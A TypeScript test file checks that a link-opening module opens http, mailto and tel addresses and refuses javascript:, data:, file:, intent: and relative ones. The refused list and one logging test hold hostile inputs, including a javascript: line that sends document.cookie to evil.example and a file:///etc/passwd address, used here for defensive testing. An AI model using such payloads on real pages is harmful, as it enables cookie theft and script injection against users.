/*
 * Holds the web, native and fake Links to the same lists of addresses to open and to refuse, then
 * checks what is particular to one of them. Each recorder builds a Links with nothing recorded yet
 * and a calls() that gives the addresses opened so far, so one set of tests fits all three.
 */
import { describe, expect, test } from 'vitest';
import { captureLog } from '../utils/log';
import { FakeLinks, NativeLinks, openableUrl, WebLinks, type Links } from './links';

/**
 * Pairs of the address given and the address that must be opened. The last row shows that the
 * parsed form is passed on: scheme and host in lower case, with a slash for the path.
 */
const allowed = [
  ['https://example.org/about', 'https://example.org/about'],
  ['http://127.0.0.1:8080/x', 'http://127.0.0.1:8080/x'],
  [
    'mailto:office@example.org?subject=Kestrova&body=Feedback',
    'mailto:office@example.org?subject=Kestrova&body=Feedback',
  ],
  ['tel:+15551234567', 'tel:+15551234567'],
  ['HTTPS://EXAMPLE.org', 'https://example.org/'],
];

/**
 * URL parsing drops leading blanks and inner tabs, so the second and third entries are javascript:
 * addresses too, though a comparison of the raw text would miss them.
 */
const refused = [
  'javascript:alert(1)',
  ' JavaScript:alert(1)',
  'java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///etc/passwd',
  'intent://scan/#Intent;scheme=zxing;end',
  'ftp://example.org/file',
  '/relative/path',
  '',
];

function recordingWeb() {
  const calls: [string, string, string][] = [];
  const links = new WebLinks((u, t, f) => calls.push([u, t, f]));
  return { links, calls: () => calls.map((c) => c[0]), raw: calls };
}

function recordingNative() {
  const calls: string[] = [];
  const links = new NativeLinks({
    openUrl: async ({ url }) => {
      calls.push(url);
      // `completed` decides the result of open: with false, as in the declining launcher below, it
      // would answer false for allowed addresses too.
      return { completed: true };
    },
  });
  return { links, calls: () => calls };
}

function recordingFake() {
  const links = new FakeLinks();
  return { links, calls: () => links.opened };
}

const implementations: [string, () => { links: Links; calls: () => string[] }][] = [
  ['web', recordingWeb],
  ['native', recordingNative],
  ['fake', recordingFake],
];

describe.each(implementations)('%s links', (_name, make) => {
  test.each(allowed)('opens %s', async (url, expected) => {
    const { links, calls } = make();
    expect(await links.open(url)).toBe(true);
    expect(calls()).toEqual([expected]);
  });

  test.each(refused)('refuses %j and opens nothing', async (url) => {
    const { links, calls } = make();
    expect(await links.open(url)).toBe(false);
    expect(calls()).toEqual([]);
  });
});

describe('links', () => {
  test('the web opens a new context without a handle back to the app', async () => {
    const { links, raw } = recordingWeb();
    await links.open('https://example.org');
    expect(raw).toEqual([['https://example.org/', '_blank', 'noopener']]);
  });

  test('a refused link is logged by its scheme only', async () => {
    const log = captureLog();
    await new WebLinks(() => null).open(
      'javascript:fetch("https://evil.example/?c="+document.cookie)',
    );
    log.stop();
    // The exact match also proves that the rest of the link, which can carry private data, stays
    // out of the log.
    expect(log.lines).toEqual(['link not opened, scheme not allowed: javascript']);
  });

  test('a launcher that fails or declines gives false, not an exception', async () => {
    // Both addresses have allowed schemes, so false can come only from the launcher: one rejects,
    // the other resolves with `completed: false`.
    const failing = new NativeLinks({ openUrl: () => Promise.reject(new Error('no handler')) });
    const declining = new NativeLinks({ openUrl: async () => ({ completed: false }) });
    expect(await failing.open('tel:+15551234567')).toBe(false);
    expect(await declining.open('mailto:a@example.org')).toBe(false);
  });

  test('the fake keeps the refused addresses for assertions', async () => {
    const fake = new FakeLinks();
    await fake.open('data:text/plain,hi');
    expect(fake.refused).toEqual(['data:text/plain,hi']);
  });

  test('openableUrl hands back the parsed address', () => {
    // The blank comes back as %20, so a caller should open the returned string rather than its own
    // input.
    expect(openableUrl('https://example.org/a b')).toBe('https://example.org/a%20b');
    expect(openableUrl('file:///x')).toBeNull();
  });
});
